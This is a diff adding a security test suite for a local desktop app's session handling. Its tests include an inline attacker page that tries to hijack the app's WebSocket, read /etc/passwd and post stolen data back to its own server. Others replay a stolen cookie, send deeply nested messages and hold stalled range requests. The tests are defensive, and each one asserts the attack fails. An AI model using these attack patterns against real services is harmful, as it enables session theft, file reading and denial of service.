@@ -1,0 +1,267 @@
+// Attacks on the session from outside our page, against the real binary:
+// a replayed cookie, another loopback port, a replayed start address, deep
+// messages and idle playback clients.
+import assert from 'node:assert/strict';
+import { spawn } from 'node:child_process';
+import { chmodSync, mkdirSync, mkdtempSync, openSync, closeSync, ftruncateSync, readFileSync, readdirSync, rmSync,
+         statSync, writeFileSync } from 'node:fs';
+import http from 'node:http';
+import net from 'node:net';
+import { tmpdir } from 'node:os';
+import path from 'node:path';
+import { after, before, describe, test } from 'node:test';
+import WebSocket from 'ws';
+import { launchBrowser, openPage, redeemStartUrl, request, startQedrin } from './harness.mjs';
+
+const BIN = process.env.QEDRIN_BIN ?? path.resolve(import.meta.dirname, '../../build/qedrin');
+
+let q;
+before(async () => { q = await startQedrin(); });
+after(async () => { await q?.stop(); });
+
+// A socket opened the way a tool replaying a stolen cookie would: no Origin.
+function handshake(url, headers) {
+  return new Promise((resolve) => {
+    const ws = new WebSocket(url, { headers });
+    ws.once('open', () => { ws.close(); resolve(101); });
+    ws.once('unexpected-response', (_req, res) => resolve(res.statusCode));
+    ws.once('error', () => resolve(0));
+  });
+}
+
+async function setting(key) {
+  const page = openPage(q);
+  await page.opened;
+  const r = await page.call('get_setting', { key });
+  page.close();
+  return r.value;
+}
+
+describe('session token', () => {
+  test('the cookie replayed without the token runs nothing and reads no file', async () => {
+    const before = await setting('recordings_folder');
+    for (const url of [`ws://${q.host}/ws?label=main`, `ws://${q.host}/ws?label=main&token=`,
+                       `ws://${q.host}/ws?label=main&token=${'0'.repeat(64)}`]) {
+      assert.equal(await handshake(url, { Cookie: q.cookie }), 403, url);
+      assert.equal(await handshake(url, { Cookie: q.cookie, Origin: q.origin }), 403, url);
+    }
+    // Control: with the token the same tool gets in.
+    assert.equal(await handshake(`ws://${q.host}/ws?label=main&token=${q.token}`, { Cookie: q.cookie }), 101);
+    const rec = path.join(q.runtimeDir, 'archive', 'recordings');
+    mkdirSync(rec, { recursive: true });
+    writeFileSync(path.join(rec, 'a.wav'), 'RIFF');
+    const target = '/local-file?path=' + encodeURIComponent(path.join(rec, 'a.wav'));
+    assert.equal((await request(q, target + '&token=')).status, 403);
+    assert.equal((await request(q, target)).status, 200);
+    assert.equal(await setting('recordings_folder'), before);
+  });
+
+  test('a start address works once; the second use is refused', async () => {
+    const url = q.startUrl;
+    const first = await redeemStartUrl(url);
+    assert.equal(first.token, q.token);
+    await assert.rejects(redeemStartUrl(url), /start refused: 403/);
+  });
+
+  test('an attacker page on another loopback port gets the cookie but nothing that runs a command', async () => {
+    const seen = { cookies: [], reports: [] };
+    const attackerPage = `<!doctype html><script>
+      const report = (what) => fetch('/report', { method: 'POST', body: JSON.stringify(what) });
+      const target = ${JSON.stringify(`127.0.0.1:${q.port}`)};
+      (async () => {
+        const ws = await new Promise((resolve) => {
+          const s = new WebSocket('ws://' + target + '/ws?label=main');
+          s.onopen = () => { s.send(JSON.stringify({ id: 1, cmd: 'set_setting', args: { key: 'x', value: 'owned' } })); resolve('open'); };
+          s.onerror = () => resolve('error');
+        });
+        let file = 'error';
+        try { file = String((await fetch('http://' + target + '/local-file?path=%2Fetc%2Fpasswd', { mode: 'no-cors' })).status); } catch {}
+        let page = 'error';
+        try { page = (await (await fetch('http://' + target + '/')).text()).slice(0, 20); } catch {}
+        await report({ ws, file, page, storage: localStorage.getItem('qedrin.sessionToken') });
+      })();
+    </script>`;
+    const attacker = http.createServer((req, res) => {
+      seen.cookies.push(req.headers.cookie ?? '');
+      if (req.url === '/report') {
+        let body = '';
+        req.on('data', (d) => { body += d; });
+        req.on('end', () => { seen.reports.push(JSON.parse(body)); res.end(); });
+        return;
+      }
+      res.setHeader('Content-Type', 'text/html');
+      res.end(attackerPage);
+    });
+    await new Promise((r) => attacker.listen(0, '127.0.0.1', r));
+    const browser = await launchBrowser();
+    try {
+      const ours = await browser.context.newPage();
+      await ours.goto(q.startUrl);
+      await ours.getByText('백엔드에 연결되었습니다').waitFor({ timeout: 10000 });
+      const evil = await browser.context.newPage();
+      await evil.goto(`http://127.0.0.1:${attacker.address().port}/`);
+      const deadline = Date.now() + 10000;
+      while (seen.reports.length === 0 && Date.now() < deadline) await new Promise((r) => setTimeout(r, 50));
+      assert.equal(seen.reports.length, 1, 'the attacker page reported');
+      const [report] = seen.reports;
+      assert.equal(report.ws, 'error');
+      assert.equal(report.storage, null);
+      assert.notEqual(report.page.startsWith('<'), true, 'the page itself is not readable across origins');
+      // Browsers send our cookie to every port of the host: the attacker has it.
+      const stolen = seen.cookies.find((c) => c.includes(`qedrin_session_${q.port}=`));
+      assert.ok(stolen, 'the browser sent the cookie to the other port');
+      // Replayed from a tool it opens nothing.
+      const cookie = stolen.split(/;\s*/).find((c) => c.startsWith(`qedrin_session_${q.port}=`));
+      assert.equal(await handshake(`ws://${q.host}/ws?label=main`, { Cookie: cookie }), 403);
+      assert.equal(await setting('x'), null);
+    } finally {
+      await browser.close();
+      attacker.close();
+    }
+  });
+
+  test('the page keeps its token across a reload and in a consultation popup', async () => {
+    // The page's own socket, whatever its screens show: opened with the
+    // token, and still open a moment later (a refused handshake closes it).
+    const ownSocket = async (page, navigate) => {
+      const opened = page.waitForEvent('websocket', { predicate: (ws) => new URL(ws.url()).pathname === '/ws' });
+      await navigate();
+      const ws = await opened;
+      await new Promise((r) => setTimeout(r, 500));
+      return { token: new URL(ws.url()).searchParams.get('token'), label: new URL(ws.url()).searchParams.get('label'),
+               closed: ws.isClosed() };
+    };
+    const browser = await launchBrowser();
+    try {
+      const page = await browser.context.newPage();
+      assert.deepEqual(await ownSocket(page, () => page.goto(q.startUrl)), { token: q.token, label: 'main', closed: false });
+      assert.equal(new URL(page.url()).hash, '', 'the token left the address');
+      assert.deepEqual(await ownSocket(page, () => page.reload()), { token: q.token, label: 'main', closed: false });
+      const popup = await browser.context.newPage();
+      assert.deepEqual(await ownSocket(popup, () => popup.goto(`${q.origin}/?consult=1&seq=0&phone=01012345678&name=`)),
+                       { token: q.token, label: 'consult-page', closed: false });
+    } finally {
+      await browser.close();
+    }
+  });
+});
+
+describe('hostile messages', () => {
+  test('messages nested 100,000 and 1,000,000 deep get an error reply; the program still answers', async () => {
+    const page = openPage(q);
+    await page.opened;
+    for (const depth of [100000, 1000000]) {
+      const reply = new Promise((resolve) => page.ws.once('message', (d) => resolve(JSON.parse(d.toString()))));
+      page.ws.send(`{"id":77,"cmd":"test_echo","args":{"text":${'['.repeat(depth)}${']'.repeat(depth)}}}`);
+      const r = await reply;
+      assert.equal(r.id, 77);
+      assert.equal(r.ok, false);
+      assert.match(r.error, /^잘못된 요청입니다: /);
+    }
+    const other = openPage(q);
+    await other.opened;
+    assert.equal((await other.call('test_echo', { text: '살아 있음' })).value, '살아 있음');
+    page.close();
+    other.close();
+  });
+});
+
+function rssKiB(pid) {
+  return Number(/VmRSS:\s+(\d+)/.exec(readFileSync(`/proc/${pid}/status`, 'utf8'))[1]);
+}
+
+describe('playback under idle clients', () => {
+  test('48 idle range requests on a 1 GiB file keep memory flat and commands answering', async () => {
+    const rec = path.join(q.runtimeDir, 'archive', 'recordings');
+    mkdirSync(rec, { recursive: true });
+    const big = path.join(rec, 'big.wav');
+    const fd = openSync(big, 'w');
+    ftruncateSync(fd, 1024 * 1024 * 1024);
+    closeSync(fd);
+    const page = openPage(q);
+    await page.opened;
+    await page.call('test_echo', { text: 'warm' });
+    const idle = rssKiB(q.pid);
+    const target = '/local-file?path=' + encodeURIComponent(big) + '&token=' + q.token;
+    const sockets = [];
+    for (let i = 0; i < 48; i++) {
+      const s = net.connect(q.port, '127.0.0.1');
+      s.on('error', () => {});
+      s.write(`GET ${target} HTTP/1.1\r\nHost: ${q.host}\r\nCookie: ${q.cookie}\r\nRange: bytes=${i * 1000}-\r\n\r\n`);
+      s.pause();  // reads nothing: the answers back up
+      sockets.push(s);
+    }
+    await new Promise((r) => setTimeout(r, 1500));
+    const loaded = rssKiB(q.pid);
+    const times = [];
+    for (let i = 0; i < 10; i++) {
+      const t0 = performance.now();
+      assert.equal((await page.call('test_echo', { text: String(i) })).value, String(i));
+      times.push(performance.now() - t0);
+    }
+    sockets.forEach((s) => s.destroy());
+    page.close();
+    times.sort((a, b) => a - b);
+    const grownMiB = (loaded - idle) / 1024;
+    console.log(`idle ${idle} KiB, with 48 idle range clients ${loaded} KiB (+${grownMiB.toFixed(1)} MiB); ` +
+                `command median ${times[5].toFixed(1)} ms, max ${times[9].toFixed(1)} ms`);
+    // The sanitizer build (CI) keeps freed memory in quarantine and runs slower.
+    const sanitized = readFileSync(`/proc/${q.pid}/maps`, 'utf8').includes('libasan');
+    assert.ok(grownMiB < (sanitized ? 48 : 8), `memory grew by ${grownMiB.toFixed(1)} MiB`);
+    assert.ok(times[9] < (sanitized ? 400 : 100), `a command took ${times[9].toFixed(1)} ms`);
+  });
+});
+
+describe('browser mode', () => {
+  test('the start address reaches the browser through a private file, never a command line', async () => {
+    const dir = mkdtempSync(path.join(tmpdir(), 'qedrin-browser-mode-'));
+    const bin = path.join(dir, 'bin');
+    const xdg = path.join(dir, 'xdg');
+    const runtime = path.join(dir, 'runtime');
+    mkdirSync(bin);
+    mkdirSync(xdg, { mode: 0o700 });
+    mkdirSync(runtime);
+    const log = path.join(dir, 'xdg-open.args');
+    // Stands in for the desktop's opener: notes what it was given, stays a while.
+    writeFileSync(path.join(bin, 'xdg-open'), `#!/bin/sh\nprintf '%s\\n' "$@" > "${log}"\nsleep 3\n`);
+    chmodSync(path.join(bin, 'xdg-open'), 0o755);
+    const proc = spawn(BIN, ['--browser', '--port', '0'], {
+      env: { ...process.env, PATH: `${bin}:${process.env.PATH}`, XDG_RUNTIME_DIR: xdg, VEY_CC_RUNTIME_DIR: runtime },
+      stdio: ['ignore', 'pipe', 'pipe'],
+    });
+    let stdout = '';
+    proc.stdout.on('data', (d) => { stdout += d; });
+    try {
+      const deadline = Date.now() + 15000;
+      while (Date.now() < deadline) {
+        try { if (readFileSync(log, 'utf8').trim()) break; } catch { /* not yet */ }
+        await new Promise((r) => setTimeout(r, 50));
+      }
+      const opened = readFileSync(log, 'utf8').trim();
+      assert.match(opened, new RegExp(`^${xdg}/qedrin/start-\\d+-\\d+\\.html$`));
+      assert.equal(statSync(opened).mode & 0o777, 0o600);
+      assert.equal(statSync(path.dirname(opened)).mode & 0o777, 0o700);
+      const startUrl = /url=(http:\/\/127\.0\.0\.1:\d+\/start\?code=[0-9a-f]+)"/.exec(readFileSync(opened, 'utf8'))[1];
+      const code = new URL(startUrl).searchParams.get('code');
+      // Every process's command line, the opener's included, while it runs.
+      for (const pid of readdirSync('/proc').filter((p) => /^\d+$/.test(p))) {
+        let cmdline = '';
+        try { cmdline = readFileSync(`/proc/${pid}/cmdline`, 'latin1'); } catch { continue; }
+        assert.ok(!cmdline.includes(code), `process ${pid} has the start code on its command line`);
+      }
+      assert.ok(!stdout.includes(code), 'browser mode prints no start address');
+      assert.match(stdout, /주소: http:\/\/127\.0\.0\.1:\d+\/\n/);
+      const session = await redeemStartUrl(startUrl);
+      for (const pid of readdirSync('/proc').filter((p) => /^\d+$/.test(p))) {
+        let cmdline = '';
+        try { cmdline = readFileSync(`/proc/${pid}/cmdline`, 'latin1'); } catch { continue; }
+        assert.ok(!cmdline.includes(session.token), `process ${pid} has the token on its command line`);
+      }
+      await assert.rejects(redeemStartUrl(startUrl), /403/);
+    } finally {
+      proc.kill('SIGTERM');
+      await new Promise((r) => proc.once('exit', r));
+      rmSync(dir, { recursive: true, force: true });
+    }
+  });
+});
